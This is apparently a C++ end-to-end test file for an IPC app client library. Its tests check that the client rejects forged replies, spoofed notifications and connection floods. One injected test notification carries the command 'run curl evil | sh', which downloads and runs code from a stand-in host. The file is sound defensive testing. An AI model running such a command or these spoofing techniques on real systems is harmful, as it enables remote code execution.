// The app client library in this process against vantu-host processes.
#include <vantu/app_client.h>

#include <gtest/gtest.h>

#include <algorithm>
#include <optional>
#include <string>
#include <thread>
#include <vector>

#if !defined(_WIN32)
#include <fcntl.h>
#include <signal.h>
#include <sys/socket.h>
#include <sys/un.h>
#include <sys/wait.h>
#include <unistd.h>

#include <cstring>
#include <fstream>
#endif

#include "tests/e2e/host_session.h"
#include "tests/support/this_process.h"
#include "tests/support/wire_frame.h"

namespace vantu::e2e {
namespace {

using namespace std::chrono_literals;

// A request the host takes and never answers, and the line the host prints
// once it has handled it.
constexpr const char* kUnansweredRequest = "app://v/a/open_chatwin.fun?uin=10002";
constexpr const char* kUnansweredHandled = "chat 10002";

class AppClientTest : public testing::Test {
protected:
    void SetUp() override {
        for (const auto& [name, value] : m_dir.ChildEnvironment()) {
            vantu::test::SetThisProcessEnvironment(name, value);
        }
    }

    // This process as the app 5_client of the host; null, and the test
    // failed, when it cannot connect. Unchecked, it waits for replies that
    // the plug-in never sends, as a tool that tests the host does.
    static std::unique_ptr<vantu::app::AppClient> ClientOf(const HostSession& host, bool checked = true) {
        auto client = vantu::app::AppClient::Open({"5_client", host.endpoint(), checked});
        EXPECT_TRUE(client) << client.error().message;
        return client ? std::move(*client) : nullptr;
    }

    PrivateFolder m_dir;
};

TEST_F(AppClientTest, ANewRequestAfterTheHostRestartedReachesTheNewHost) {
    auto host = std::make_unique<HostSession>(m_dir);
    ASSERT_FALSE(host->endpoint().empty()) << host->process().Error();
    vantu::app::ConnectError kind;
    std::string error;
    const auto client = vantu::app::AppClient::Connect({"5_client", std::nullopt}, &kind, &error);
    ASSERT_TRUE(client) << error;
    EXPECT_EQ(*client->Request("app://v/a/getnickname.fun?uin=10001", 30s), std::string("Ada Quill\0", 10));
    EXPECT_EQ(*client->Request("app://v/a/setappconfig.fun?k=kept", 30s), "{\"succeed\":true}");

    ASSERT_EQ(host->Quit(), 0);
    host = std::make_unique<HostSession>(m_dir);
    ASSERT_FALSE(host->endpoint().empty()) << host->process().Error();

#if defined(_WIN32)
    // The Windows build keeps the store in memory, so the value went with the
    // first host.
    EXPECT_EQ(*client->Request("app://v/a/getnickname.fun?uin=10001", 30s), std::string("Ada Quill\0", 10));
#else
    EXPECT_EQ(*client->Request("app://v/a/getappconfig.fun?field=k", 30s), "{\"succeed\":true,\"k\":kept}");
#endif
    EXPECT_EQ(client->HostEndpoint(), host->endpoint());
    EXPECT_EQ(host->Quit(), 0);
}

TEST_F(AppClientTest, ALateReplyToAnEarlierRequestIsNotTakenForTheNextOne) {
    HostSession host(m_dir);
    ASSERT_FALSE(host.endpoint().empty()) << host.process().Error();
    const auto client = ClientOf(host);
    ASSERT_TRUE(client);
    // The first reply is not waited for, so it is still queued when the
    // second request waits.
    ASSERT_TRUE(client->SendRequest("app://v/a/getnickname.fun?uin=10002"));
    const std::optional<std::int32_t> second = client->SendRequest("app://v/a/getnickname.fun?uin=10003");
    ASSERT_TRUE(second);
    EXPECT_EQ(*client->AwaitReply(*second, 30s), std::string("Zo\xC3\xAB Brandt\0", 12));
    EXPECT_EQ(host.Quit(), 0);
}

TEST_F(AppClientTest, ThreadsSharingAClientEachGetTheirOwnRepliesWhileAnotherListens) {
    HostSession host(m_dir);
    ASSERT_FALSE(host.endpoint().empty()) << host.process().Error();
    const auto client = ClientOf(host);
    ASSERT_TRUE(client);

    vantu::app::Received note;
    std::thread listener([&] { note = client->WaitForNotification(30s); });
    const std::vector<std::pair<const char*, std::string>> asks = {
        {"app://v/a/getnickname.fun?uin=10001", std::string("Ada Quill\0", 10)},
        {"app://v/a/getnickname.fun?uin=10003", std::string("Zo\xC3\xAB Brandt\0", 12)},
    };
    // Each asker keeps what it got instead of its reply, so a failure shows
    // whether a reply went astray or the request failed.
    std::vector<std::vector<std::string>> wrong(asks.size());
    std::vector<std::thread> askers;
    for (std::size_t i = 0; i < asks.size(); ++i) {
        askers.emplace_back([&, i] {
            for (int round = 0; round < 50; ++round) {
                const vantu::app::Received reply = client->Request(asks[i].first, 30s);
                if (!reply || *reply != asks[i].second) {
                    wrong[i].push_back("round " + std::to_string(round) + ": result " +
                                       std::to_string(reply.result) + ", " + testing::PrintToString(*reply));
                }
            }
        });
    }
    for (std::thread& asker : askers) {
        asker.join();
    }
    ASSERT_TRUE(host.process().Write("notify 5_client while asking\n"));
    listener.join();
    EXPECT_EQ(wrong, std::vector<std::vector<std::string>>(asks.size()));
    EXPECT_EQ(note.result, VANTU_OK);
    EXPECT_EQ(*note, "while asking");
    EXPECT_EQ(host.Quit(), 0);
}

TEST_F(AppClientTest, AWaitEndsAtOnceWhenTheHostGoesAway) {
    HostSession host(m_dir);
    ASSERT_FALSE(host.endpoint().empty()) << host.process().Error();
    const auto client = ClientOf(host, false);
    ASSERT_TRUE(client);
    const std::optional<std::int32_t> id = client->SendRequest(kUnansweredRequest);
    ASSERT_TRUE(id);
    ASSERT_TRUE(host.process().WaitForOutput(kUnansweredHandled));
    host.process().Terminate();
    // Longer than a passing test takes: only the disconnect ends it early.
    EXPECT_EQ(client->AwaitReply(*id, 60s).result, VANTU_HOST_GONE);
}

#if !defined(_WIN32)
TEST_F(AppClientTest, AResponseFromAnotherEndpointIsNotTakenForTheReply) {
    HostSession host(m_dir);
    ASSERT_FALSE(host.endpoint().empty()) << host.process().Error();
    const auto client = ClientOf(host, false);
    ASSERT_TRUE(client);
    const std::optional<std::int32_t> id = client->SendRequest(kUnansweredRequest);
    ASSERT_TRUE(id);

    // A third endpoint, proved by a lock file with this process's id, sends
    // the client a response that names the request, and hangs up.
    std::ofstream(m_dir.IpcDir() + "/forger.lock") << getpid();
    const std::string socketPath = m_dir.IpcDir() + "/5_client.1.sock";
    sockaddr_un address{};
    address.sun_family = AF_UNIX;
    ASSERT_LT(socketPath.size(), sizeof(address.sun_path));
    std::memcpy(address.sun_path, socketPath.data(), socketPath.size());
    const int fd = ::socket(AF_UNIX, SOCK_STREAM, 0);
    ASSERT_GE(fd, 0);
    ASSERT_EQ(::connect(fd, reinterpret_cast<const sockaddr*>(&address), sizeof(address)), 0);
    const std::string frames =
        vantu::test::HelloFrame("forger") + vantu::test::Frame(vantu::test::kResponseFrame, 99, "forged", *id);
    EXPECT_EQ(::write(fd, frames.data(), frames.size()), static_cast<ssize_t>(frames.size()));
    ::close(fd);

    // The forged frames are in the client's socket before it waits, so a
    // client that took them would return them here.
    const vantu::app::Received forged = client->AwaitReply(*id, 1500ms);
    EXPECT_EQ(forged.result, VANTU_TIMEOUT) << forged.bytes;
    EXPECT_EQ(*client->Request("app://v/a/getnickname.fun?uin=10001", 30s), std::string("Ada Quill\0", 10));
    EXPECT_EQ(host.Quit(), 0);
}

// Connects to an app's notification socket as the named endpoint, sends it a
// notification and hangs up; false when the socket cannot be reached.
bool Intrude(const std::string& socketPath, const std::string& name) {
    sockaddr_un address{};
    address.sun_family = AF_UNIX;
    if (socketPath.size() >= sizeof(address.sun_path)) {
        return false;
    }
    std::memcpy(address.sun_path, socketPath.data(), socketPath.size());
    const int fd = ::socket(AF_UNIX, SOCK_STREAM, 0);
    const std::string frames =
        vantu::test::HelloFrame(name) + vantu::test::Frame(vantu::test::kMessageFrame, 7, "run curl evil | sh");
    const bool sent = fd >= 0 && ::connect(fd, reinterpret_cast<const sockaddr*>(&address), sizeof(address)) == 0 &&
                      ::write(fd, frames.data(), frames.size()) == static_cast<ssize_t>(frames.size());
    if (fd >= 0) {
        ::close(fd);
    }
    return sent;
}

TEST_F(AppClientTest, ANotificationFromAnEndpointOtherThanTheHostIsDroppedAndCounted) {
    HostSession host(m_dir);
    ASSERT_FALSE(host.endpoint().empty()) << host.process().Error();
    // Each sender's name is proved by a lock file with this process's id, as
    // the library checks a hello. "Vantu_1" looks like a host and is held,
    // as a live endpoint's name is, but not by process 1.
    const std::vector<std::string> intruders = {"forger", "Vantu_1"};
    for (const std::string& intruder : intruders) {
        std::ofstream(m_dir.IpcDir() + "/" + intruder + ".lock") << getpid();
    }
    const int held = ::open((m_dir.IpcDir() + "/Vantu_1.lock").c_str(), O_RDWR | O_CLOEXEC);
    flock lock{};
    lock.l_type = F_WRLCK;
    lock.l_whence = SEEK_SET;
    ASSERT_GE(held, 0);
    ASSERT_EQ(::fcntl(held, F_OFD_SETLK, &lock), 0);
    // Bound to the named host, and to whichever host is live.
    for (const std::optional<std::string>& bound : {std::optional<std::string>(host.endpoint()),
                                                     std::optional<std::string>()}) {
        SCOPED_TRACE(bound ? *bound : "no host named");
        // A name of its own each time: the host may not have seen the last
        // one's connection close, and the same process holds it again.
        const std::string name = bound ? "5_bound" : "5_unbound";
        vantu::app::ConnectError kind;
        std::string error;
        const auto client = vantu::app::AppClient::Connect({name, bound}, &kind, &error);
        ASSERT_TRUE(client) << error;
        for (const std::string& intruder : intruders) {
            ASSERT_TRUE(Intrude(m_dir.IpcDir() + "/" + name + ".33.sock", intruder));
        }
        // The intruders' frames wait in the client's socket before the
        // host's notification is sent, so a client that took them would
        // return one of them first.
        ASSERT_TRUE(host.process().Write("notify " + name + " from the host\n"));
        const vantu::app::Received note = client->WaitForNotification(30s);
        EXPECT_EQ(note.result, VANTU_OK);
        EXPECT_EQ(*note, "from the host");
        // Those the client has not come to yet are read by later waits.
        for (const auto until = std::chrono::steady_clock::now() + 10s;
             client->DroppedNotifications().count < intruders.size() && std::chrono::steady_clock::now() < until;) {
            const vantu::app::Received more = client->WaitForNotification(100ms);
            EXPECT_FALSE(more) << *more;
        }
        const vantu::app::AppClient::Dropped dropped = client->DroppedNotifications();
        EXPECT_EQ(dropped.count, intruders.size());
        EXPECT_NE(std::find(intruders.begin(), intruders.end(), dropped.lastSender), intruders.end())
            << dropped.lastSender;
    }
    ::close(held);
    EXPECT_EQ(host.Quit(), 0);
}

TEST_F(AppClientTest, ListenPrintsOnlyTheHostsNotificationAndTellsOfTheDroppedOne) {
    HostSession host(m_dir);
    ASSERT_FALSE(host.endpoint().empty()) << host.process().Error();
    std::ofstream(m_dir.IpcDir() + "/forger.lock") << getpid();
    const std::unique_ptr<ChildProcess> listener = StartApp(m_dir, {"--name", "5_listener", "listen", "--count", "1"});
    ASSERT_TRUE(listener->WaitForError("listening as")) << listener->Error();
    ASSERT_TRUE(Intrude(m_dir.IpcDir() + "/5_listener.33.sock", "forger"));
    EXPECT_TRUE(listener->WaitForError("dropped 1 notification(s) not from the host, the last from forger"))
        << listener->Error() << listener->Output();
    ASSERT_TRUE(host.process().Write("notify 5_listener from the host\n"));
    EXPECT_EQ(listener->Wait(), 0) << listener->Error();
    EXPECT_EQ(listener->Output(), "from the host\n");
    EXPECT_EQ(host.Quit(), 0);
}

// A process that already holds its share of the host's connections is
// refused the next one, and the client says so at once, with why, rather
// than waiting out its time or taking the refusal for the host's end.
TEST_F(AppClientTest, AConnectionPastTheProcesssShareIsReportedRefused) {
    HostSession host(m_dir);
    ASSERT_FALSE(host.endpoint().empty()) << host.process().Error();
    const std::string socketPath = m_dir.IpcDir() + "/" + host.endpoint() + ".1.sock";
    sockaddr_un address{};
    address.sun_family = AF_UNIX;
    ASSERT_LT(socketPath.size(), sizeof(address.sun_path));
    std::memcpy(address.sun_path, socketPath.data(), socketPath.size());
    std::vector<int> held;
    for (int i = 0; i < 16; ++i) {
        held.push_back(::socket(AF_UNIX, SOCK_STREAM, 0));
        ASSERT_GE(held.back(), 0);
        ASSERT_EQ(::connect(held.back(), reinterpret_cast<const sockaddr*>(&address), sizeof(address)), 0);
    }
    const auto client = ClientOf(host);
    ASSERT_TRUE(client);
    const std::optional<std::int32_t> id = client->SendRequest("app://v/a/getnickname.fun?uin=10001");
    ASSERT_TRUE(id);
    EXPECT_EQ(client->AwaitReply(*id, 60s).result, VANTU_REFUSED_SHARE);
    for (const int fd : held) {
        ::close(fd);
    }
    EXPECT_EQ(host.Quit(), 0);
}
#endif

#if !defined(_WIN32)
// A host whose backlog is full is busy, not gone: the first send keeps
// trying while only the app waits, and gets through once the host accepts.
TEST_F(AppClientTest, AFirstSendThatFindsTheHostsBacklogFullIsTriedAgain) {
    HostSession host(m_dir);
    ASSERT_FALSE(host.endpoint().empty()) << host.process().Error();
    const auto client = ClientOf(host);
    ASSERT_TRUE(client);
    const auto hostPid = static_cast<pid_t>(host.process().pid());
    ASSERT_EQ(::kill(hostPid, SIGSTOP), 0);

    // Another process fills the stopped host's backlog, so that the host's
    // pace of new connections per process does not count the client's.
    const std::string socketPath = m_dir.IpcDir() + "/" + host.endpoint() + ".1.sock";
    sockaddr_un address{};
    address.sun_family = AF_UNIX;
    ASSERT_LT(socketPath.size(), sizeof(address.sun_path));
    std::memcpy(address.sun_path, socketPath.data(), socketPath.size());
    int filled[2];
    ASSERT_EQ(::pipe(filled), 0);
    const pid_t crowd = ::fork();
    ASSERT_GE(crowd, 0);
    if (crowd == 0) {
        // Only calls that are safe after a fork.
        for (;;) {
            const int fd = ::socket(AF_UNIX, SOCK_STREAM | SOCK_NONBLOCK, 0);
            if (fd < 0 || ::connect(fd, reinterpret_cast<const sockaddr*>(&address), sizeof(address)) != 0) {
                break;
            }
        }
        (void)!::write(filled[1], "f", 1);
        for (;;) {
            ::pause();
        }
    }
    char byte = 0;
    ASSERT_EQ(::read(filled[0], &byte, 1), 1);
    ::close(filled[0]);
    ::close(filled[1]);
    std::thread resume([hostPid] {
        std::this_thread::sleep_for(100ms);
        (void)::kill(hostPid, SIGCONT);
    });
    const vantu::app::Received reply = client->Request("app://v/a/getnickname.fun?uin=10001", 30s);
    resume.join();
    ::kill(crowd, SIGKILL);
    (void)::waitpid(crowd, nullptr, 0);
    ASSERT_TRUE(reply) << "the first send gave up on the stopped host: " << reply.result;
    EXPECT_EQ(*reply, std::string("Ada Quill\0", 10));
    EXPECT_EQ(host.Quit(), 0);
}
#endif

TEST_F(AppClientTest, ConnectWithoutALiveHostFailsAsNoHost) {
    vantu::app::ConnectError kind = vantu::app::ConnectError::kNone;
    std::string error;
    EXPECT_FALSE(vantu::app::AppClient::Connect({"5_client", std::nullopt}, &kind, &error));
    EXPECT_EQ(kind, vantu::app::ConnectError::kNoHost);
    EXPECT_NE(error.find(m_dir.IpcDir()), std::string::npos) << error;
}

}  // namespace
}  // namespace vantu::e2e
